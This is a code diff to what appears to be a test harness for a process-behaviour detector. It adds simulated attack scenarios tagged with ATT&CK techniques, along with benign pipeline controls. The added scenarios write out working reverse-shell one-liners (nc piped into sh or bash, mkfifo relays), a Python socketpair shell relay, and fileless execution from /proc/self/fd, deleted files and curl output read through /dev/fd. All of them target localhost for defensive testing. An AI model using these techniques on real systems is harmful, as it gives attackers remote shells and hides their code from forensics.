@@ -614,6 +614,67 @@ def s_fifo_nc(lab):
     lab.spawn(["/bin/sh", "-c", f"rm -f {fifo}; mkfifo {fifo}; sh -i < {fifo} 2>&1 | nc 127.0.0.1 {port} > {fifo}"])
     return remote(port)
 
+def s_nc_cat(lab):
+    port = listener(hold=5)
+    lab.spawn(["/bin/sh", "-c", f"nc 127.0.0.1 {port} | cat | sh"])
+    return remote(port)
+
+def s_nc_tee(lab):
+    port = listener(hold=5)
+    lab.spawn(["/bin/sh", "-c", f"nc 127.0.0.1 {port} | tee {lab.tmp}/tee.log | bash"])
+    return remote(port)
+
+def s_fifo_cat(lab):
+    port = listener(hold=5)
+    fifo = os.path.join(lab.tmp, "f2")
+    lab.spawn(["/bin/sh", "-c", f"rm -f {fifo}; mkfifo {fifo}; cat {fifo} | sh -i 2>&1 | nc 127.0.0.1 {port} > {fifo}"])
+    return remote(port)
+
+def s_socketpair_relay(lab):
+    port = listener(hold=5)
+    # A relay copying between its connection and a socketpair whose other
+    # end is the shell's standard streams.
+    code = ("import select,socket,subprocess\n"
+            f"s=socket.create_connection(('127.0.0.1',{port}))\n"
+            "a,b=socket.socketpair()\n"
+            "subprocess.Popen(['/bin/sh','-i'],stdin=b,stdout=b,stderr=b)\n"
+            "b.close()\n"
+            "while True:\n"
+            "  r,_,_=select.select([s,a],[],[],8)\n"
+            "  if not r: break\n"
+            "  for x in r:\n"
+            "    d=x.recv(1024)\n"
+            "    if not d: raise SystemExit\n"
+            "    (a if x is s else s).send(d)\n")
+    lab.spawn([sys.executable, "-c", code])
+    return remote(port)
+
+def s_pty_script(lab):
+    if not shutil.which("script"):
+        return None, "script missing"
+    port = listener(hold=5)
+    lab.spawn(["/bin/sh", "-c", f"nc 127.0.0.1 {port} | script -qfc 'sh -i' /dev/null"])
+    return remote(port)
+
+def s_procfd_script(lab):
+    script = f"/dev/shm/{lab.tag}-fd.sh"
+    write(script, "sleep 3.8\n")
+    lab.cleanup.append(script)
+    lab.spawn(["/bin/bash", "-c", f"bash /proc/self/fd/3 3<{script}"])
+    return f"Script: /dev/shm/{lab.tag}-fd.sh"
+
+def s_deleted_fd_script(lab):
+    script = os.path.join(lab.tmp, "gone.py")
+    code = (f"import os\nopen({script!r},'w').write('import time\\ntime.sleep(3.9)\\n')\n"
+            f"fd=os.open({script!r},os.O_RDONLY)\nos.set_inheritable(fd,True)\nos.unlink({script!r})\n"
+            "os.execv(os.path.realpath(__import__('sys').executable),['python3','/proc/self/fd/%d'%fd])\n")
+    lab.spawn([sys.executable, "-c", code])
+    return f"Script: {script}"
+
+def s_devfd_download(lab):
+    lab.spawn(["/bin/bash", "-c", f"exec 3< <(curl -s http://127.0.0.1:{lab.http_port}/fd3.sh); bash /dev/fd/3"])
+    return "Cmdline: bash /dev/fd/3"
+
 def s_python_loop(lab):
     port = listener(commands=["sleep 0.6; id", "sleep 0.6; uname -a", "sleep 0.6; hostname"], hold=5)
     code = ("import socket,subprocess\n"
@@ -946,6 +1007,14 @@ SCENARIOS = [
       s_dev_tcp_loop),
     S("mkfifo + sh -i + nc without -e", "T1059.004", "Process", "Shell driven over a network channel", "critical",
       s_fifo_nc),
+    S("nc | cat | sh (two hops)", "T1059.004", "Process", "Shell driven over a network channel", "critical", s_nc_cat),
+    S("nc | tee log | bash", "T1059.004", "Process", "Shell driven over a network channel", "critical", s_nc_tee),
+    S("mkfifo; cat f | sh -i | nc > f", "T1059.004", "Process", "Shell driven over a network channel", "critical",
+      s_fifo_cat),
+    S("python relay between a TCP socket and a socketpair", "T1059.004", "Process",
+      "Shell driven over a network channel", "critical", s_socketpair_relay),
+    S("nc | script -qc 'sh -i' (a pty holder fed by a relay)", "T1059.004", "Process",
+      "Shell driven over a network channel", "critical", s_pty_script),
     S("python command loop over subprocess", "T1059", "Process", "Shell commands run for a network peer", "critical",
       s_python_loop),
     S("python pty relay leaving its own stdio alone", "T1059.004", "Process", "Shell driven over a network channel",
@@ -963,6 +1032,12 @@ SCENARIOS = [
       bpf=True),
     S("curl -o /tmp/x.sh && sh /tmp/x.sh", "T1105", "Process", "Program run from a world-writable folder", "high",
       s_curl_file),
+    S("bash /proc/self/fd/3 3<script in /dev/shm", "T1105", "Process", "Program run from shared memory", "critical",
+      s_procfd_script),
+    S("python3 /proc/self/fd/N of a deleted script", "T1070.004", "Process", "Program running from a deleted file",
+      "critical", s_deleted_fd_script),
+    S("exec 3< <(curl …); bash /dev/fd/3", "T1105", "Process", "Downloaded or decoded text run as a program", "high",
+      s_devfd_download, bpf=True),
     S("python3 -c 'exec(b64decode(…))'", "T1140", "Process", "Decoded code run by an interpreter", "high", s_python_b64),
     # Loader
     S("LD_PRELOAD in the environment", "T1574.006", "Process", "LD_PRELOAD in a new process", "high", s_ld_preload_env),
@@ -1212,6 +1287,43 @@ def benign_cgi(lab):
                 pass
     p.wait(timeout=30)
 
+def source_tarball():
+    """A small source tree as a tar archive (ASCII throughout, so the text
+    server hands it out byte for byte)."""
+    import io
+    import tarfile
+    buf = io.BytesIO()
+    with tarfile.open(fileobj=buf, mode="w", format=tarfile.USTAR_FORMAT) as t:
+        for name, text in [("dl/m.c", "int m(void) { return 0; }\n"),
+                           ("dl/Makefile", "app: m.c\n\tcc -c m.c -o m.o\n")]:
+            data = text.encode()
+            info = tarfile.TarInfo(name)
+            info.size = len(data)
+            info.mtime = 1700000000
+            t.addfile(info, io.BytesIO(data))
+    return buf.getvalue().decode("latin-1")
+
+def benign_pipelines(lab):
+    """Pipelines that are no channel: a local one into a shell running its
+    own text, a download unpacked and built, and a program holding a
+    connection whose output is counted, not run."""
+    d = os.path.join(lab.docs, "pipes")
+    os.makedirs(d, exist_ok=True)
+    write(f"{d}/words.txt", "x one\ny two\nx three\n")
+    subprocess.run(["/bin/sh", "-c", f"cat {d}/words.txt | grep x | sh -c 'wc -l'"], check=True,
+                   stdout=subprocess.DEVNULL)
+    subprocess.run(["/bin/sh", "-c", f"curl -s http://127.0.0.1:{lab.http_port}/src.tar | tar x -C {d} && make -s -C {d}/dl"],
+                   check=True, stdout=subprocess.DEVNULL)
+    port = coordinator()
+    talker = ("import socket,time\n"
+              f"s=socket.create_connection(('127.0.0.1',{port}))\n"
+              "for i in range(20): print('x line', i, flush=True); time.sleep(0.05)\n")
+    subprocess.run(["/bin/sh", "-c", f"{sys.executable} -c \"{talker}\" | grep x | sh -c 'wc -l'"], check=True,
+                   stdout=subprocess.DEVNULL, timeout=120)
+    subprocess.run(["/bin/sh", "-c", f"{sys.executable} -c \"{talker}\" | tee {d}/talk.log | "
+                    f"{sys.executable} -c 'import sys; print(len(sys.stdin.read()))'"], check=True,
+                   stdout=subprocess.DEVNULL, timeout=120)
+
 BENIGN = [
     ("build a small C project with make in the watched folder", benign_build),
     ("gzip -r 200 logs, tar czf, xz and zstd in the watched folder", benign_archives),
@@ -1224,6 +1336,7 @@ BENIGN = [
     ("a debugger under a terminal runs the user's program and attaches to another", benign_debugger),
     ("tar | zstd of 80 photos, videos and password safes", benign_media_backup),
     ("an inetd-style server hands accepted connections to a CGI script", benign_cgi),
+    ("pipelines: local into sh -c, curl | tar x then make, a connected program's output counted", benign_pipelines),
 ]
 
 
@@ -1344,7 +1457,7 @@ def main():
     try:
         lab.http_port = lab.serve_http({
             "pipe.sh": "sleep 3.2\n", "subst.sh": "sleep 3.41\n", "procsub.sh": "sleep 3.5\n",
-            "file.sh": "sleep 3.6\n"})
+            "file.sh": "sleep 3.6\n", "fd3.sh": "sleep 3.7\n", "src.tar": source_tarball()})
         lab.start_engine()
         uses_bpf = "(BPF)" in lab.start_finding
         if lab.bpf and not uses_bpf:
